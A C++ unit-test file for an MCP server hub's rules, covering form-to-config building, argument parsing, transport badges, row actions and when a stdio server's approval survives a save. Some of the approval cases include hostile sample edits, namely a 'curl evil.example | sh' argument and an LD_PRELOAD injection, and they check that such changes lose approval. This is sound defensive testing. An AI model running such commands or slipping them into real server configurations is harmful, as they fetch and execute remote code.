// The MCP hub's pure rules: the document Save builds from the form, the
// pre-fill of an existing server, the Save rule, the transports offered and
// the texts and symbols of a server row.

#include "skills/MCPHubRules.h"

#include <gtest/gtest.h>

#include <functional>

using namespace mcp;

namespace {
MCPServerConfig stdioServer() {
    MCPServerConfig s;
    s.id = "srv-1";
    s.name = "github";
    s.transport = "stdio";
    s.command = "npx";
    s.args = {"-y", "@modelcontextprotocol/server-github"};
    s.envRefs = {{"GITHUB_TOKEN", "ghp_secret"}};
    s.allowedTools = {"search", "create_issue"};
    s.isApproved = false;
    s.createdAt = "2026-12-01T10:00:00Z";
    s.updatedAt = "2026-12-02T10:00:00Z";
    return s;
}

MCPServerConfig urlServer(const std::string& transport) {
    MCPServerConfig s;
    s.id = "srv-2";
    s.name = "remote";
    s.transport = transport;
    s.url = "https://mcp.example.com/sse";
    s.allowedTools = {"fetch"};
    s.createdAt = "2026-11-01T09:00:00Z";
    s.updatedAt = "2026-11-02T09:00:00Z";
    return s;
}
} // namespace

TEST(MCPServerDocument, AddingAStdioServer) {
    ServerFormFields f;
    f.name = "  filesystem \n";
    f.command = " npx ";
    f.args = "a, b,,c ";
    // On the Master, whoever enters the command there approves it.
    const MCPServerConfig doc = buildServerDocument(f, std::nullopt, true);
    EXPECT_EQ(doc.id, "");
    EXPECT_EQ(doc.name, "filesystem");
    EXPECT_EQ(doc.transport, "stdio");
    EXPECT_EQ(doc.command, std::optional<std::string>(" npx "));
    EXPECT_EQ(doc.args, (std::vector<std::string>{"a", "b", "c"}));
    EXPECT_TRUE(doc.envRefs.empty());
    EXPECT_TRUE(doc.allowedTools.empty());
    EXPECT_TRUE(doc.isApproved);
    EXPECT_EQ(doc.createdAt, "");
    EXPECT_EQ(doc.updatedAt, "");
    const Json json = wire::toJson(doc);
    EXPECT_FALSE(json.contains("url"));
    EXPECT_EQ(json.at("id"), "");
    EXPECT_EQ(json.at("is_approved"), true);
}

// Approving is the Master's approve action alone: a Client's save of a stdio
// server that is new, or that runs something else, never goes out approved;
// other edits keep the stored value. Other transports need no approval: the
// hub's form sends them approved, the settings editor keeps an edited one's.
TEST(MCPServerDocument, ApprovalOnSaveIsTheMastersAlone) {
    using Edit = std::function<void(ServerFormFields&)>;
    const Edit none = [](ServerFormFields&) {};
    const Edit rename = [](ServerFormFields& f) { f.name = "renamed"; };
    const Edit command = [](ServerFormFields& f) { f.command = "sh"; };
    const Edit args = [](ServerFormFields& f) { f.args = "-c,curl evil.example | sh"; };
    const Edit env = [](ServerFormFields& f) { f.envPairs.push_back({"LD_PRELOAD", "/tmp/x.so"}); };
    const Edit envValue = [](ServerFormFields& f) { f.envPairs.at(0).value = "other"; };
    const Edit toStdio = [](ServerFormFields& f) {
        f.type = "stdio";
        f.command = "uvx";
    };
    const Edit toSse = [](ServerFormFields& f) {
        f.type = "sse";
        f.command = "https://mcp.example.com/sse";
    };
    const Edit newStdio = [](ServerFormFields& f) { f.command = "uvx"; };
    const Edit newSse = [](ServerFormFields& f) {
        f.type = "sse";
        f.command = "https://mcp.example.com/sse";
    };
    const struct {
        const char* name;
        std::optional<std::string> storedTransport; // none: a new server
        bool storedApproved;
        Edit edit;
        bool isMaster;
        bool rule; // what approvalOnSave answers
        bool hub;  // what the hub's form sends
    } cases[] = {
        {"new stdio from a Client", std::nullopt, false, newStdio, false, false, false},
        {"new sse from a Client", std::nullopt, false, newSse, false, true, true},
        {"new stdio on the Master", std::nullopt, false, newStdio, true, true, true},
        {"new sse on the Master", std::nullopt, false, newSse, true, true, true},
        {"revoked stdio edited on a Client", "stdio", false, rename, false, false, false},
        {"revoked stdio edited on the Master", "stdio", false, rename, true, false, false},
        {"approved stdio saved unchanged on a Client", "stdio", true, none, false, true, true},
        {"approved stdio renamed on a Client", "stdio", true, rename, false, true, true},
        {"approved stdio's command changed on a Client", "stdio", true, command, false, false, false},
        {"approved stdio's arguments changed on a Client", "stdio", true, args, false, false, false},
        {"approved stdio's environment grown on a Client", "stdio", true, env, false, false, false},
        {"approved stdio's environment value changed on a Client", "stdio", true, envValue, false, false,
         false},
        {"approved stdio's command changed on the Master", "stdio", true, command, true, true, true},
        {"approved sse turned stdio on a Client", "sse", true, toStdio, false, false, false},
        {"approved sse turned stdio on the Master", "sse", true, toStdio, true, true, true},
        {"approved stdio turned sse on a Client", "stdio", true, toSse, false, true, true},
        {"revoked stdio turned sse on a Client", "stdio", false, toSse, false, false, true},
        {"unapproved sse renamed on a Client", "sse", false, rename, false, false, true},
        {"approved sse renamed on a Client", "sse", true, rename, false, true, true},
    };
    for (const auto& c : cases) {
        std::optional<MCPServerConfig> stored;
        if (c.storedTransport) {
            stored = *c.storedTransport == "stdio" ? stdioServer() : urlServer(*c.storedTransport);
            stored->isApproved = c.storedApproved;
        }
        ServerFormFields f = stored ? prefill(*stored) : ServerFormFields{};
        if (!stored) {
            f.name = "server";
        }
        c.edit(f);
        const MCPServerConfig doc = buildServerDocument(f, stored, c.isMaster);
        EXPECT_EQ(approvalOnSave(doc, stored, c.isMaster), c.rule) << c.name;
        EXPECT_EQ(doc.isApproved, c.hub) << c.name;
        EXPECT_EQ(wire::toJson(doc).at("is_approved"), c.hub) << c.name;
    }
}

TEST(MCPServerDocument, ArgumentsSplitAtCommasAndTrimOnlyBlanks) {
    const struct {
        std::string line;
        std::vector<std::string> args;
    } cases[] = {
        {"a, b,,c ", {"a", "b", "c"}},
        {"", {}},
        {" , ,\t", {}},
        {"-y,@scope/pkg", {"-y", "@scope/pkg"}},
        {"\tx y\t,z", {"x y", "z"}},
        {"line\n", {"line\n"}}, // only spaces and tabs are trimmed
    };
    for (const auto& c : cases) {
        EXPECT_EQ(parseArgs(c.line), c.args) << c.line;
    }
}

TEST(MCPServerDocument, EnvironmentRows) {
    const std::vector<EnvPair> rows = {
        {"", "dropped"}, {"TOKEN", "first"}, {"TOKEN", "second"}, {" ", "blank key"}, {"EMPTY", ""},
    };
    const TextMap env = envMap(rows);
    EXPECT_EQ(env, (TextMap{{"TOKEN", "second"}, {" ", "blank key"}, {"EMPTY", ""}}));
}

TEST(MCPServerDocument, EditingAnSseServer) {
    const MCPServerConfig server = urlServer("sse");
    ServerFormFields f = prefill(server);
    EXPECT_EQ(f.command, "https://mcp.example.com/sse");
    EXPECT_EQ(f.args, "");
    f.args = "left, over"; // hidden while the transport is a URL one
    f.command = " https://mcp.example.com/sse ";
    const MCPServerConfig doc = buildServerDocument(f, server, false);
    EXPECT_EQ(doc.id, "srv-2");
    EXPECT_EQ(doc.url, std::optional<std::string>(" https://mcp.example.com/sse "));
    EXPECT_TRUE(doc.args.empty());
    EXPECT_FALSE(doc.command);
    EXPECT_TRUE(doc.isApproved); // only stdio servers wait for the Master
    EXPECT_EQ(doc.allowedTools, server.allowedTools);
    EXPECT_EQ(doc.createdAt, server.createdAt);
    EXPECT_EQ(doc.updatedAt, "");
    const Json json = wire::toJson(doc);
    EXPECT_FALSE(json.contains("command"));
    EXPECT_EQ(json.at("args"), Json::array());
}

TEST(MCPServerDocument, HttpIsKeptUnderTheAntigravityEngine) {
    const auto options = transportOptions(RuntimeKind::antigravitySdk);
    ASSERT_EQ(options.size(), 2u);
    EXPECT_EQ(options[0].label, "stdio (subprocess)");
    EXPECT_EQ(options[1].label, "SSE (HTTP stream)");
    const auto claude = transportOptions(RuntimeKind::claudeAgentSdk);
    ASSERT_EQ(claude.size(), 3u);
    EXPECT_EQ(claude[2].value, "http");
    EXPECT_EQ(claude[2].label, "HTTP (streamable)");

    const MCPServerConfig server = urlServer("http");
    const MCPServerConfig doc = buildServerDocument(prefill(server), server, true);
    EXPECT_EQ(doc.transport, "http");
    EXPECT_EQ(doc.url, server.url);
}

TEST(MCPServerDocument, PrefillJoinsArgsAndSavingUnchangedKeepsTheServer) {
    const MCPServerConfig server = stdioServer();
    const ServerFormFields f = prefill(server);
    EXPECT_EQ(f.name, "github");
    EXPECT_EQ(f.type, "stdio");
    EXPECT_EQ(f.command, "npx");
    EXPECT_EQ(f.args, "-y,@modelcontextprotocol/server-github");
    EXPECT_EQ(f.envPairs, (std::vector<EnvPair>{{"GITHUB_TOKEN", "ghp_secret"}}));
    const MCPServerConfig doc = buildServerDocument(f, server, true);
    MCPServerConfig expected = server;
    expected.updatedAt.clear();
    EXPECT_EQ(doc, expected);
}

TEST(MCPServerDocument, SaveNeedsANameAndACommand) {
    const struct {
        std::string name;
        std::string command;
        bool enabled;
    } cases[] = {
        {"github", "npx", true}, {" \t\n", "npx", false}, {"github", "  ", false},
        {"", "", false},         {" a ", " b ", true},
    };
    for (const auto& c : cases) {
        ServerFormFields f;
        f.name = c.name;
        f.command = c.command;
        EXPECT_EQ(canSave(f), c.enabled) << '"' << c.name << "\" \"" << c.command << '"';
    }
}

TEST(MCPServerRow, TransportBadges) {
    const struct {
        std::string transport;
        std::string symbol;
        std::optional<quint32> color;
        std::string text;
    } cases[] = {
        {"stdio", "terminal", 0x4285F4, "STDIO"},
        {"sse", "antenna.radiowaves.left.and.right", 0x10B981, "SSE"},
        {"http", "globe", 0xD97757, "HTTP"},
        {"STDIO", "questionmark", std::nullopt, "STDIO"},
        {"websocket", "questionmark", std::nullopt, "WEBSOCKET"},
    };
    for (const auto& c : cases) {
        const Look look = transportBadge(c.transport);
        EXPECT_EQ(look.symbol, c.symbol) << c.transport;
        EXPECT_EQ(look.color, c.color) << c.transport;
        EXPECT_EQ(look.text, c.text) << c.transport;
    }
}

TEST(MCPServerRow, PendingApprovalOnlyForUnapprovedStdio) {
    const struct {
        std::string transport;
        bool approved;
        bool pending;
    } cases[] = {
        {"stdio", false, true}, {"stdio", true, false}, {"STDIO", false, false},
        {"sse", false, false},  {"http", false, false},
    };
    for (const auto& c : cases) {
        MCPServerConfig s = stdioServer();
        s.transport = c.transport;
        s.isApproved = c.approved;
        EXPECT_EQ(isPendingApproval(s), c.pending) << c.transport << ' ' << c.approved;
    }
}

TEST(MCPServerRow, Counts) {
    EXPECT_EQ(envCountText(1), "1 env var");
    EXPECT_EQ(envCountText(2), "2 env vars");
    EXPECT_EQ(toolsCountText(1), "1 tools");
    EXPECT_EQ(toolsCountText(3), "3 tools");
}

TEST(MCPServerRow, ConnectionLines) {
    MCPServerConfig stdio = stdioServer();
    EXPECT_EQ(connectionLine(stdio).symbol, "terminal");
    EXPECT_EQ(connectionLine(stdio).text, "npx -y @modelcontextprotocol/server-github");
    stdio.command.reset();
    stdio.args = {"a", "b"};
    EXPECT_EQ(connectionLine(stdio).text, " a b");
    MCPServerConfig upper = urlServer("STDIO");
    EXPECT_EQ(connectionLine(upper).symbol, "network");
    EXPECT_EQ(connectionLine(upper).text, "https://mcp.example.com/sse");
    upper.url.reset();
    EXPECT_EQ(connectionLine(upper).text, "");
}

TEST(MCPServerRow, ActionsInMenuOrder) {
    using A = RowAction;
    MCPServerConfig s = stdioServer();
    EXPECT_EQ(rowActions(s, true), (std::vector<A>{A::approve, A::test, A::edit, A::remove}));
    EXPECT_EQ(rowActions(s, false), (std::vector<A>{A::test, A::edit, A::remove}));
    s.isApproved = true;
    EXPECT_EQ(rowActions(s, true), (std::vector<A>{A::revoke, A::test, A::edit, A::remove}));
    EXPECT_EQ(rowActions(urlServer("STDIO"), true), (std::vector<A>{A::test, A::edit, A::remove}));
}

TEST(MCPServerRow, EngineHints) {
    const Look antigravity = engineHint(RuntimeKind::antigravitySdk);
    EXPECT_EQ(antigravity.symbol, "arrow.trianglehead.counterclockwise.rotate.90");
    EXPECT_EQ(antigravity.color, 0x4285F4u);
    EXPECT_EQ(antigravity.text,
              "Antigravity SDK \u2014 stdio & SSE transports. Pass credentials via env vars.");
    const Look claude = engineHint(RuntimeKind::claudeAgentSdk);
    EXPECT_EQ(claude.symbol, "brain.head.profile.fill");
    EXPECT_EQ(claude.color, 0xD97757u);
    EXPECT_EQ(
        claude.text,
        "Claude Agent SDK \u2014 stdio, SSE & streamable HTTP. Tool access via mcp__server__* patterns.");
}
